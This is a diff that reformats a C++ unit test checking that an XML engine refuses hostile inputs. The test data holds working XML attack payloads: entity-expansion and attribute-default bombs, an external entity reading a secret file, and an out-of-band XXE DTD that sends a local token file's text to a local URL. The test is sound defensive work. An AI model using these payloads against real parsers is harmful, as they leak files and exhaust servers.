@@ -102,13 +102,12 @@ TEST_F(XMLEngineTest, HostileInputsRefused) {
   Laughs += "]><l>&k;</l>";
   std::string SecretU8 = CharToUTF8Lenient(SecretURL);
   // A DTD that builds a server's URL from the text of a local file.
-  const String BuildingDTD =
-      Put("build.dtd", "<!ENTITY % file SYSTEM \"" + CharToUTF8Lenient(Put("token.txt", "token42")) +
-                           "\"><!ENTITY % eval \"<!ENTITY &#x25; send SYSTEM 'http://127.0.0.1:9/?%file;'>\">%eval;%send;");
+  const String BuildingDTD = Put(
+      "build.dtd", "<!ENTITY % file SYSTEM \"" + CharToUTF8Lenient(Put("token.txt", "token42")) +
+                       "\"><!ENTITY % eval \"<!ENTITY &#x25; send SYSTEM 'http://127.0.0.1:9/?%file;'>\">%eval;%send;");
   // One 50 KB default copied into 2,000 elements: 100 MB of attribute text.
   const auto Defaults = [](int Elements) {
-    std::string D = "<!DOCTYPE r [<!ENTITY big \"" + std::string(50000, 'x') +
-                    "\"><!ATTLIST e a CDATA \"&big;\">]><r>";
+    std::string D = "<!DOCTYPE r [<!ENTITY big \"" + std::string(50000, 'x') + "\"><!ATTLIST e a CDATA \"&big;\">]><r>";
     for (int I = 0; I < Elements; ++I) D += "<e/>";
     return D + "</r>";
   };
@@ -123,8 +122,8 @@ TEST_F(XMLEngineTest, HostileInputsRefused) {
       {"long default in every element", Defaults(2000), URL("d.xml"), u"defaults its DTD adds"},
       {"URL built from a file's text", "<!DOCTYPE r SYSTEM \"" + CharToUTF8Lenient(BuildingDTD) + "\"><r/>",
        URL("b.xml"), u"declared inside the text"},
-      {"local entity from a document without a URL",
-       "<!DOCTYPE r [<!ENTITY s SYSTEM \"" + SecretU8 + "\">]><r>&s;</r>", u"", u"refused"},
+      {"local entity from a document without a URL", "<!DOCTYPE r [<!ENTITY s SYSTEM \"" + SecretU8 + "\">]><r>&s;</r>",
+       u"", u"refused"},
       {"DTD on an unreachable host", "<!DOCTYPE r SYSTEM \"http://unreachable.invalid/x.dtd\"><r/>", URL("u.xml"),
        u"unreachable.invalid"},
   };
